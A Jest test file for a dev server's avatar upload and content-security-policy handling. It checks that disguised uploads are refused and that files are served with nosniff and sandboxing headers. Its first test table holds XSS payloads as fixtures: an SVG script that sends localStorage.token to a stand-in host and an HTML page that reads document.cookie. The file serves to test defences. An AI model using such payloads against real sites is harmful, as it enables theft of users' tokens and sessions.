/** @jest-environment node */
import crypto from 'crypto';
import fs from 'fs';
import os from 'os';
import path from 'path';
import { useDevServer } from '../testing/devServerKit';
import { httpFetch } from '../testing/testClient';
import { createDevServer } from './server';

const kit = useDevServer();
const S = '/ludraService/';

function avatarForm(data: Buffer, type: string): Buffer {
  return Buffer.concat([
    Buffer.from(`--P\r\nContent-Disposition: form-data; name="avatar"; filename="me.jpg"\r\nContent-Type: ${type}\r\n\r\n`),
    data,
    Buffer.from('\r\n--P--\r\n'),
  ]);
}

async function uploadAvatar(token: string, data: Buffer, type: string) {
  const reply = await httpFetch(`${kit.server.url}${S}uploadAvatar`, {
    method: 'POST',
    headers: { 'Content-Type': 'multipart/form-data; boundary=P', Authorization: `Bearer ${token}` },
    body: avatarForm(data, type),
  });
  return { status: reply.status, body: await reply.json() };
}

const bytes = (...parts: (string | number[])[]) => Buffer.concat(parts.map((part) => (typeof part === 'string' ? Buffer.from(part, 'latin1') : Buffer.from(part))));

describe('avatars', () => {
  test.each([
    ['an SVG with a script, declared as JPEG', 'image/jpeg', '<svg xmlns="http://www.w3.org/2000/svg"><script>fetch("//x/"+localStorage.token)</script></svg>'],
    ['an HTML page, declared as PNG', 'image/png', '<!DOCTYPE html><html><script>alert(document.cookie)</script></html>'],
    ['plain text, declared as JPEG', 'image/jpeg', 'only words here'],
    ['a PNG signature cut short', 'image/png', '\x89PNG\r\n'],
  ])('%s is refused and the avatar stays', async (_case, type, data) => {
    const token = await kit.signIn();
    const before = (await kit.api.get(`${S}myInfo`, token)).body.avatar;
    const reply = await uploadAvatar(token, Buffer.from(data, 'latin1'), type);
    expect(reply.status).toBe(415);
    expect(reply.body.error).toBe('not-image');
    expect((await kit.api.get(`${S}myInfo`, token)).body.avatar).toBe(before);
    expect(kit.server.state.reports.uploads.size).toBe(0);
  });

  test.each([
    ['PNG', bytes([0x89], 'PNG\r\n\x1a\n', 'rest'), 'image/png', 'png'],
    ['JPEG', bytes([0xff, 0xd8, 0xff, 0xe0], 'rest'), 'image/jpeg', 'jpg'],
    ['GIF', bytes('GIF89a', 'rest'), 'image/gif', 'gif'],
    ['WebP', bytes('RIFF', [0x10, 0, 0, 0], 'WEBPVP8 rest'), 'image/webp', 'webp'],
  ])('a %s is taken whatever type is declared and served as what its bytes are', async (_case, data, type, extension) => {
    const token = await kit.signIn();
    const reply = await uploadAvatar(token, data, 'application/octet-stream');
    expect(reply.status).toBe(200);
    expect(reply.body.avatar).toMatch(new RegExp(`/files/uploads/[0-9a-f]{16}\\.${extension}$`));
    const served = await httpFetch(reply.body.avatar);
    expect(served.status).toBe(200);
    expect(served.headers.get('content-type')).toBe(type);
    expect(served.headers.get('x-content-type-options')).toBe('nosniff');
    const policy = served.headers.get('content-security-policy') ?? '';
    expect(policy).toMatch(/default-src 'none'/);
    expect(policy).toMatch(/\bsandbox\b/);
    expect(policy).not.toMatch(/script-src/);
  });

  test('a new avatar replaces the account’s last one, file and all; other accounts keep theirs', async () => {
    const reader = await kit.signIn();
    const newbie = await kit.signIn('newbie', 'newbie123');
    const png = bytes([0x89], 'PNG\r\n\x1a\n', 'one');
    const theirs = (await uploadAvatar(newbie, png, 'image/png')).body.avatar;
    const addresses: string[] = [];
    for (let i = 0; i < 5; i++) addresses.push((await uploadAvatar(reader, png, 'image/png')).body.avatar);
    const statuses = await Promise.all(addresses.map(async (address) => (await httpFetch(address)).status));
    expect(statuses).toEqual([404, 404, 404, 404, 200]);
    expect((await httpFetch(theirs)).status).toBe(200);
    expect(kit.server.state.reports.uploads.size).toBe(2);
  });
});

test('files of the file area are never sniffed and run no script', async () => {
  const cover = await httpFetch(`${kit.server.url}/files/covers/uploaded.png`);
  expect(cover.status).toBe(200);
  expect(cover.headers.get('x-content-type-options')).toBe('nosniff');
  expect(cover.headers.get('content-security-policy')).toMatch(/^default-src 'none';.*\bsandbox\b/);
});

describe('the web app’s pages', () => {
  const script = "window.started = Date.now();\n";
  let site: string;
  let server: Awaited<ReturnType<typeof createDevServer>>;

  beforeAll(async () => {
    site = fs.mkdtempSync(path.join(os.tmpdir(), 'ludra-policy-'));
    fs.writeFileSync(
      path.join(site, 'index.html'),
      `<!DOCTYPE html><html><head><style>body{margin:0}</style></head><body><div id="root"></div><script>${script}</script><script src="/app.js" defer></script></body></html>`,
    );
    fs.writeFileSync(path.join(site, 'app.js'), 'console.log(1);');
    server = await createDevServer({ port: 0, staticDir: site });
  });
  afterAll(async () => {
    await server.close();
    fs.rmSync(site, { recursive: true, force: true });
  });

  test('allow the app’s own scripts and its inline one by hash, and no other', async () => {
    const hash = crypto.createHash('sha256').update(script).digest('base64');
    for (const address of ['/', '/Reading/bk-bees']) {
      const page = await httpFetch(`${server.url}${address}`);
      const policy = page.headers.get('content-security-policy') ?? '';
      const scripts = /script-src ([^;]*)/.exec(policy)?.[1]?.split(' ');
      expect(scripts).toEqual(["'self'", `'sha256-${hash}'`]);
      expect(policy).toMatch(/style-src 'self' 'unsafe-inline'/);
      expect(policy).toMatch(/object-src 'none'/);
    }
  });
});
